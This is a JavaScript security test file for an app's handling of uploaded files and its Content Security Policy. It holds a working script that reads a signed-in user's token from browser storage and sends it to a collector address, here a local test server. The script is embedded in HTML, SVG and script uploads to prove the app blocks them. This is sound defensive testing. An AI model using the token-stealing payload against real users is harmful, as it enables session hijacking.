// Files a colleague uploaded that try to run as the app: an HTML page, an SVG picture and an
// HTML page stored as text. Each tries to read the signed-in user's token from the app's storage
// (its own, its parent's, its opener's) and to report it to a loopback address. Downloaded and
// opened, shown in the web view, viewed, or opened at their storage address: nothing arrives.
import { after, before, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import { createServer } from 'node:http'
import { TOKEN, inApp, navigateTo, openSignedIn, startApp, top, waitForTop } from './harness.mjs'

const START = '/pages/launch/trial'
const WEB_VIEW = '/pages/web-view/web-view'

let app
let collector
/**
 * Each test puts a new array here. The collector looks the variable up on every request, so a
 * report lands in the array of the test running at that moment.
 */
let reports = []
before(async () => {
  app = await startApp()
  collector = createServer((req, res) => {
    reports.push(req.url)
    res.end('')
  })
  // Port 0 lets the system choose a free port, which is known only once listening has begun, so
  // the address is read after this wait.
  await new Promise((resolve) => collector.listen(0, '127.0.0.1', resolve))
  collector.url = `http://127.0.0.1:${collector.address().port}`
})
after(async () => {
  await app.close()
  // close() waits for open connections to end, and a kept-alive one could hold the run up, so they
  // are dropped first.
  collector.closeAllConnections()
  await new Promise((resolve) => collector.close(resolve))
})

/**
 * Builds the script as text when called, since collector.url exists only after the set-up has run.
 * Each storage is read in its own try because access across origins throws, and the first token
 * found is kept. The report is sent even with an empty token, so any request at the collector
 * means that a script ran. Three channels are tried: fetch, an image and a navigation.
 */
function stealer() {
  return `
    var t = '';
    try { t = localStorage.getItem('Authorization') || '' } catch (e) {}
    try { t = t || parent.localStorage.getItem('Authorization') || '' } catch (e) {}
    try { t = t || opener.localStorage.getItem('Authorization') || '' } catch (e) {}
    var u = '${collector.url}/steal?t=' + encodeURIComponent(t);
    try { fetch(u, { mode: 'no-cors' }) } catch (e) {}
    try { new Image().src = u } catch (e) {}
    try { top.location.href = u } catch (e) { location.href = u }`
}

/**
 * A function, not a constant, for the same reason: the collector's address is needed in the
 * bodies. notes.txt has a text name but is uploaded as text/html, so name and declared type
 * disagree. CDATA lets the SVG, which is XML, hold the script unescaped.
 */
const hostileFiles = () => [
  { name: 'minutes.html', type: 'text/html', body: `<!doctype html><p>会议纪要</p><script>${stealer()}</script>` },
  { name: 'logo.svg', type: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${stealer()}]]></script></svg>` },
  { name: 'notes.txt', type: 'text/html', body: `<!doctype html><p>说明</p><script>${stealer()}</script>` },
]

/** Uploads the files as a colleague would; resolves their stored paths by name. */
async function upload(files = hostileFiles()) {
  const paths = {}
  for (const file of files) {
    const form = new FormData()
    form.append('file', new Blob([file.body], { type: file.type }), file.name)
    // No Content-Type is set, because fetch must write the multipart boundary itself.
    const answer = await (await fetch(`${app.url}/api/upload/files`, { method: 'POST', headers: { AUTHTOKEN: TOKEN, SOURCE: 'engineering-web-app' }, body: form })).json()
    // Without this check a refused upload would leave nothing to open, and the tests could pass
    // without having tried a file.
    assert.equal(answer.success, true)
    paths[file.name] = answer.filepath
  }
  return paths
}

async function settle(page) {
  // The absence of a report cannot be awaited, so a fixed pause gives a script time to send one.
  // Call this last, after every file has been opened.
  await page.waitForTimeout(1200)
  assert.deepEqual(reports, [], 'a file reported the token')
}

/** Every tab the app opened, and what it shows. */
function watchTabs(context) {
  // Only tabs opened after this call are collected, so it has to run before the action that may
  // open one. The array keeps filling after it is returned.
  const tabs = []
  context.on('page', (tab) => tabs.push(tab))
  return tabs
}

async function shows(tab) {
  // The tab opens blank while the tap allows it, and is pointed at the file once it is read.
  await tab.waitForURL((url) => url.protocol !== 'about:')
  await tab.waitForLoadState()
  // document.contentType is the type the browser actually used. For a file shown as text,
  // innerText contains the markup itself.
  return tab.evaluate(() => ({ type: document.contentType, text: document.body?.innerText ?? '' }))
}

describe('hostile stored files', () => {
  it('downloaded and opened: the page and the picture are only saved, the text shows as text', async () => {
    reports = []
    const { page, context, errors } = await openSignedIn(app, START)
    const paths = await upload()
    const tabs = watchTabs(context)
    const downloads = []
    page.on('download', (d) => downloads.push(d.suggestedFilename()))
    for (const name of ['minutes.html', 'logo.svg', 'notes.txt']) {
      // The function travels to the page as source text and cannot see `paths`, so the stored path
      // is passed as the argument; imgUrl is the app's own prefix for stored files.
      await inApp(page, ({ $appFileDown, imgUrl }, path) => $appFileDown({ id: 1, url: imgUrl + path }), paths[name])
      const alert = page.locator('ion-alert', { hasText: '下载成功' })
      await alert.waitFor()
      await alert.locator('button.app-modal-confirm').tap()
      // A second dialog follows the first. The first has to be gone before the next tap, or the
      // general selector could hit its button again.
      await alert.waitFor({ state: 'detached' })
      await page.locator('ion-alert button.app-modal-confirm').tap()
      await page.locator('ion-alert').waitFor({ state: 'detached' })
      // For the HTML page and the SVG, confirming the second dialog ends in a refusal toast; only
      // the text file gets a tab.
      if (name !== 'notes.txt') await page.locator('ion-toast', { hasText: '无法打开该文件' }).waitFor()
    }
    assert.equal(downloads.length, 3)
    assert.equal(tabs.length, 1, 'only the text file opens')
    const shown = await shows(tabs[0])
    assert.equal(shown.type, 'text/plain')
    // Seeing the literal tag among the visible text proves that it was displayed and not parsed as
    // an element.
    assert.match(shown.text, /<script>/)
    await settle(page)
    assert.deepEqual(errors, [])
    await context.close()
  })

  it('the web view shows neither a stored file nor a page the settings do not name', async () => {
    reports = []
    const { page, context } = await openSignedIn(app, START)
    const paths = await upload()
    // Three kinds of address: a stored file directly, a path that starts under /hybrid/html/ but
    // climbs out of it, and another origin. The second resolves as /hybrid/html/../../files/x to
    // /files/x, so comparing only the start of the raw text would accept it.
    for (const src of [`/files/${paths['minutes.html']}`, `/hybrid/html/../../files/${paths['logo.svg']}`, `${collector.url}/page.html`]) {
      await navigateTo(page, `${WEB_VIEW}?src=${encodeURIComponent(src)}`)
      await waitForTop(page, WEB_VIEW)
      // A toast from the round before may still be in the DOM, hence the last one.
      await page.locator('ion-toast', { hasText: '无法打开该页面' }).last().waitFor()
      assert.equal(await top(page).locator('iframe').count(), 0)
      await page.goBack()
      await waitForTop(page, START)
    }
    await settle(page)
    await context.close()
  })

  it('viewed, or opened at its storage address: no script runs', async () => {
    reports = []
    const { page, context } = await openSignedIn(app, START)
    const paths = await upload()
    const tabs = watchTabs(context)
    await inApp(page, ({ $platform, imgUrl }, path) => $platform.files.viewDocument({ url: imgUrl + path, fileType: 'txt' }), paths['notes.txt'])
    await page.waitForFunction(() => true)
    assert.equal(tabs.length, 1)
    assert.equal((await shows(tabs[0])).type, 'text/plain')
    // Opened straight from the storage, as a link to it would be.
    const direct = await context.newPage()
    // One tab visits the three addresses in turn; goto resolves after the load event, so each
    // document gets to load before the next replaces it.
    for (const name of ['minutes.html', 'logo.svg', 'notes.txt']) await direct.goto(`${app.url}/files/${paths[name]}`)
    await settle(page)
    await context.close()
  })
})

describe('security policy', () => {
  it('the app runs no script from elsewhere and none written into it, and a script put before the policy still runs', async () => {
    reports = []
    // A native build's own script arrives ahead of the policy, at the top of the page's head.
    const { page, context, errors } = await openSignedIn(app, START, {}, ({ page }) =>
      page.route('**/pages/launch/trial', async (route) => {
        // The real reply is fetched and only its body changed, so the status and headers stay
        // those of the server. The replacement touches the first <head> tag only, which puts the
        // script ahead of everything else in it.
        const answer = await route.fetch()
        const html = (await answer.text()).replace('<head>', '<head><script>window.__bridge = 1</script>')
        await route.fulfill({ response: answer, body: html })
      }),
    )
    assert.equal(await page.evaluate(() => window.__bridge), 1)
    await page.evaluate((url) => {
      const inline = document.createElement('script')
      inline.textContent = 'window.__inline = 1'
      const foreign = document.createElement('script')
      foreign.src = `${url}/script.js`
      // Appending starts both scripts. If the foreign one were requested, the collector would
      // record /script.js and settle would fail, so even the request has to be stopped.
      document.head.append(inline, foreign)
    }, collector.url)
    assert.equal(await page.evaluate(() => window.__inline), undefined)
    await settle(page)
    // The phone's error list also collects policy refusals from the console, so here it must not
    // be empty, unlike in the tests that compare it with [].
    assert.ok(errors.some((e) => /Content Security Policy/.test(e)), 'the refusals are reported')
    await context.close()
  })

  it('runs no script uploaded to the file storage on the app\'s origin, as an element or a module, and still loads its own', async () => {
    reports = []
    const { page, context, errors } = await openSignedIn(app, START)
    const script = { type: 'text/javascript', body: `window.__helper = 1;${stealer()}` }
    const paths = await upload([{ name: 'helper.js', ...script }, { name: 'helper.mjs', ...script }])
    const storage = await inApp(page, ({ imgUrl }) => imgUrl)
    // This makes the test meaningful: with the storage on the same origin, a policy that simply
    // allowed the app's own origin would let these files run.
    assert.equal(new URL(storage).origin, app.url, 'the stand-in keeps its files on the app\'s origin')
    const imported = await page.evaluate(async ([element, module]) => {
      const tag = document.createElement('script')
      tag.src = element
      document.head.append(tag)
      // Both outcomes of the import become plain strings, so a refusal is returned as a value and
      // does not fail the evaluate call.
      return import(module).then(() => 'ran', () => 'refused')
    }, [storage + paths['helper.js'], storage + paths['helper.mjs']])
    assert.equal(imported, 'refused')
    await settle(page)
    // Nothing awaited the script element's load, so this is read after the pause; it covers the
    // element as well as the module, since both files set the same variable.
    assert.equal(await page.evaluate(() => window.__helper), undefined)
    const refused = errors.filter((e) => /Content Security Policy/.test(e))
    for (const name of ['helper.js', 'helper.mjs']) assert.ok(refused.some((e) => e.includes(paths[name])), `the refusal of ${name} is reported`)
    // A page not loaded yet brings its own chunks from the built files.
    errors.length = 0
    // The list was emptied in place because the page's listeners hold that same array. What it
    // contains afterwards comes from this navigation, so an empty list shows that the policy still
    // admits the app's own chunks.
    await navigateTo(page, '/pages/member/setting/version')
    await waitForTop(page, '/pages/member/setting/version')
    assert.deepEqual(errors, [])
    await context.close()
  })
})
